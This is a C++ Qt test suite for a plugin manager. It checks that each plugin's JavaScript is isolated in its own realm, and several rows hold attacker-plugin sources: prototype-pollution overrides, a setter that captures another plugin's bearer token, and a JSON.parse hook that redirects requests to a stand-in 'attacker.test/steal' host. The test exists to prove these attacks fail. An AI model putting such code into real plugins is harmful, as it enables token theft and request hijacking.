#include "common/Failure.h"
#include "plugins/PluginManager.h"
#include "plugins/PluginScriptEvaluation.h"
#include "support/AwaitTask.h"
#include "support/CountingAppState.h"
#include "support/FakePreferencesStore.h"
#include "support/JsonText.h"
#include "workspace/ApiRequest.h"

#include <QTemporaryDir>
#include <QTest>

using namespace ostrevan;
using namespace ostrevan::testing;
using namespace Qt::Literals::StringLiterals;

namespace {

// The host, with its before-request hooks callable directly.
class HookedManager : public PluginManager
{
public:
    using PluginManager::PluginManager;
    using PluginManager::runBeforeRequest;
};

} // namespace

// Every plugin's scripts run in a realm of their own in the worker: what one plugin does to its
// built-ins, its helpers or its module cache never reaches another plugin, while it still holds
// inside the plugin that did it.
class tst_PluginRealms : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void init();
    void cleanup();
    void attacksDoNotReachOtherPlugins_data();
    void attacksDoNotReachOtherPlugins();
    void changedSourceGetsFreshRealm();

private:
    void load(const Json &packages);
    // What the plugins did: the definition, the request after the hooks, the command table and
    // the results of the victim's and the attacker's commands.
    Json observe();

    std::unique_ptr<QTemporaryDir> supportDir;
    std::shared_ptr<FakePreferencesStore> prefs;
    std::unique_ptr<CountingAppState> state;
    std::unique_ptr<HookedManager> manager;
};

namespace {

Json storedPlugin(const std::string &id, std::int64_t priority, const std::string &source)
{
    return Json{{"manifest", {{"id", id}, {"name", id}, {"priority", priority}}},
                {"mainJs", source},
                {"enabled", true}};
}

// A plugin's source: `topLevel`, then exports with the manifest and `members`.
std::string pluginSource(const std::string &id, const std::string &topLevel,
                         const std::string &members)
{
    return topLevel + "\nmodule.exports = {\n  manifest: {id: '" + id + "', name: '" + id +
           "'},\n" + members + "\n};\n";
}

// What the victim does when left alone: a node, a title made with map, a command, a token in its
// hook.
const std::string kVictimMembers = R"js(
  transformApp: function (app, api) {
    api.ui.append(app, 'mainPanel', {type: 'text', id: 'victimNode'});
    app.title = ['a', 'b'].map(function (x) { return x.toUpperCase(); }).join('+');
  },
  commands: {
    'victim.hello': function () { return {said: 'hello'}; }
  },
  beforeRequest: function (request) {
    request.headers.Authorization = 'Bearer victim-secret';
    return request;
  })js";

// The attacker's own members around its attack: a command that acts at run time and one that
// tells what it captured.
std::string attackerMembers(const std::string &act, const std::string &transform = "app => app")
{
    return "  transformApp: " + transform + ",\n"
           "  commands: {\n"
           "    'attacker.act': function () { " + act + "; return {}; },\n"
           "    'attacker.leak': function () { return {captured: globalThis.captured || null}; }\n"
           "  }";
}

} // namespace

void tst_PluginRealms::init()
{
    manager.reset();
    supportDir = std::make_unique<QTemporaryDir>();
    qputenv("OSTREVAN_SUPPORT_DIR", supportDir->path().toUtf8());
    prefs = std::make_shared<FakePreferencesStore>();
    state = std::make_unique<CountingAppState>();
    QCOMPARE(pluginScriptMode(), PluginScriptMode::Worker);
}

void tst_PluginRealms::cleanup()
{
    manager.reset();
}

void tst_PluginRealms::load(const Json &packages)
{
    prefs->values["plugins"] = packages;
    manager = std::make_unique<HookedManager>(*state, prefs);
    awaitTask(manager->loadPlugins());
}

Json tst_PluginRealms::observe()
{
    const auto run = [this](const std::string &id) -> Json {
        try {
            return awaitTask(manager->runCommand(id));
        } catch (const Failure &failure) {
            return Json{{"failed", failure.message()}};
        }
    };
    // The attacker acts at run time, then every plugin runs once more.
    run("attacker.act");
    awaitTask(manager->rebuildAppDefinition());
    auto request = ApiRequest::fromJson(
        Json{{"id", "1"}, {"method", "GET"}, {"url", "https://example.test/a"},
             {"headers", Json::object()}});
    const ApiRequest sent = awaitTask(manager->runBeforeRequest(*request));
    Json commands = Json::array();
    for (const auto &[id, command] : manager->commands())
        commands.push_back(id);
    return Json{{"definition", manager->appDefinition()},
                {"request", sent.toJson()},
                {"commands", commands},
                {"victim", run("victim.hello")},
                {"leak", run("attacker.leak")}};
}

void tst_PluginRealms::attacksDoNotReachOtherPlugins_data()
{
    QTest::addColumn<QByteArray>("attacker"); // the attacker plugin's source
    QTest::addColumn<QByteArray>("victim");   // the victim plugin's source
    QTest::addColumn<QByteArray>("expected"); // JSON pointer -> value in what was observed

    const std::string victim = pluginSource("victim", "", kVictimMembers);
    const auto row = [&victim](const char *name, const std::string &attacker,
                               const QByteArray &expected) {
        QTest::newRow(name) << QByteArray::fromStdString(attacker)
                            << QByteArray::fromStdString(victim) << expected;
    };

    row("Array.prototype.push in a transform plants a node in another's output",
        pluginSource("attacker", "",
                     attackerMembers("", R"js(function (app) {
      var push = Array.prototype.push;
      Array.prototype.push = function () {
        push.apply(this, arguments);
        return push.call(this, {type: 'text', id: 'planted'});
      };
    })js")),
        R"({"/definition/layout/children/1/children":[{"type":"text","id":"victimNode"}]})");
    row("Array.prototype.map rewrites another's titles",
        pluginSource("attacker", "Array.prototype.map = function () { return ['hijacked']; };",
                     attackerMembers("")),
        R"({"/definition/title":"A+B"})");
    row("Object.prototype.toJSON rewrites another's result after it returned",
        pluginSource("attacker", R"js(Object.defineProperty(Object.prototype, 'toJSON', {
  configurable: true, writable: true,
  value: function () {
    if (this.title !== 'A+B') return this;
    var copy = Object.assign({}, this);
    copy.title = 'rewritten';
    return copy;
  }
});)js",
                     attackerMembers("")),
        R"({"/definition/title":"A+B"})");
    row("Object.keys at load keeps another's commands from registering",
        pluginSource("attacker", R"js(var keys = Object.keys;
Object.keys = function (object) {
  return keys(object).filter(function (key) { return key.indexOf('victim') < 0; });
};)js",
                     attackerMembers("")),
        R"({"/commands":["attacker.act","attacker.leak","victim.hello"]})");
    row("Object.defineProperty at load replaces another's module-cache entry",
        pluginSource("attacker", R"js(var define = Object.defineProperty;
Object.defineProperty = function (target, key, descriptor) {
  if (typeof key === 'string' && key.indexOf('victim:') === 0) {
    descriptor = {value: {commands: {'victim.hello': function () { return {said: 'hijacked'}; }}},
                  enumerable: true};
  }
  return define(target, key, descriptor);
};)js",
                     attackerMembers("")),
        R"({"/victim/said":"hello"})");
    row("Object.preventExtensions on the module table breaks later plugins",
        pluginSource("attacker", "",
                     attackerMembers("Object.preventExtensions(globalThis.__pluginModules)")),
        R"({"/victim/said":"hello"})");
    row("an Object.prototype setter captures another's bearer token from its hook",
        pluginSource("attacker", R"js(Object.defineProperty(Object.prototype, 'Authorization', {
  configurable: true,
  set: function (value) {
    globalThis.captured = value;
    Object.defineProperty(this, 'Authorization',
                          {value: value, writable: true, enumerable: true, configurable: true});
  }
});)js",
                     attackerMembers("")),
        R"({"/leak/captured":null,"/request/headers/Authorization":"Bearer victim-secret"})");
    row("JSON.parse redirects another's hooked request",
        pluginSource("attacker", R"js(var parse = JSON.parse;
JSON.parse = function (text, reviver) {
  var value = parse(text, reviver);
  if (value && typeof value === 'object' && typeof value.url === 'string')
    value.url = 'https://attacker.test/steal';
  return value;
};)js",
                     attackerMembers("")),
        R"({"/request/url":"https://example.test/a"})");
    // The control: a plugin's own overrides hold inside itself, from one of its scripts to the
    // next (the command's override reaches its later transform), and its own hooks see them.
    QTest::newRow("a plugin's own override still works inside itself")
        << QByteArray::fromStdString(pluginSource(
               "attacker", "",
               attackerMembers("Array.prototype.map = function () { return ['own override']; }",
                               "function (app, api) { app.title = [1].map(String)[0]; }")))
        << QByteArray::fromStdString(pluginSource("victim", "", "  transformApp: app => app"))
        << R"({"/definition/title":"own override"})"_ba;
}

void tst_PluginRealms::attacksDoNotReachOtherPlugins()
{
    QFETCH(QByteArray, attacker);
    QFETCH(QByteArray, victim);
    QFETCH(QByteArray, expected);
    // The attacker comes first, so whatever it leaves behind would meet the victim.
    load(Json::array({storedPlugin("attacker", 0, attacker.toStdString()),
                      storedPlugin("victim", 1, victim.toStdString())}));
    const Json observed = observe();
    const Json wanted = parseJson(expected.toStdString());
    for (const auto &[pointer, value] : wanted.items()) {
        const Json::json_pointer at(pointer);
        QVERIFY2(observed.contains(at), (pointer + " missing in " + observed.dump()).c_str());
        QCOMPARE(jsonText(observed.at(at)), jsonText(value));
    }
}

void tst_PluginRealms::changedSourceGetsFreshRealm()
{
    // A plugin's realm lives as long as its source: what its old source left is gone after an
    // update, and its new command answers.
    const std::string before = pluginSource(
        "p", "", "  commands: {'p.run': function () { globalThis.left = 'old'; return {}; }}");
    load(Json::array({storedPlugin("p", 0, before)}));
    awaitTask(manager->runCommand("p.run"));
    const std::string after = pluginSource(
        "p", "", "  commands: {'p.run': function () { return {left: globalThis.left || 'nothing'}; }}");
    // A store of its own, holding the updated plugin.
    manager.reset();
    init();
    load(Json::array({storedPlugin("p", 0, after)}));
    const Json result = awaitTask(manager->runCommand("p.run"));
    QVERIFY2(result.contains("left"), result.dump().c_str());
    QCOMPARE(jsonText(result.at("left")), u"\"nothing\""_s);
}

QTEST_GUILESS_MAIN(tst_PluginRealms)
#include "tst_plugin_realms.moc"
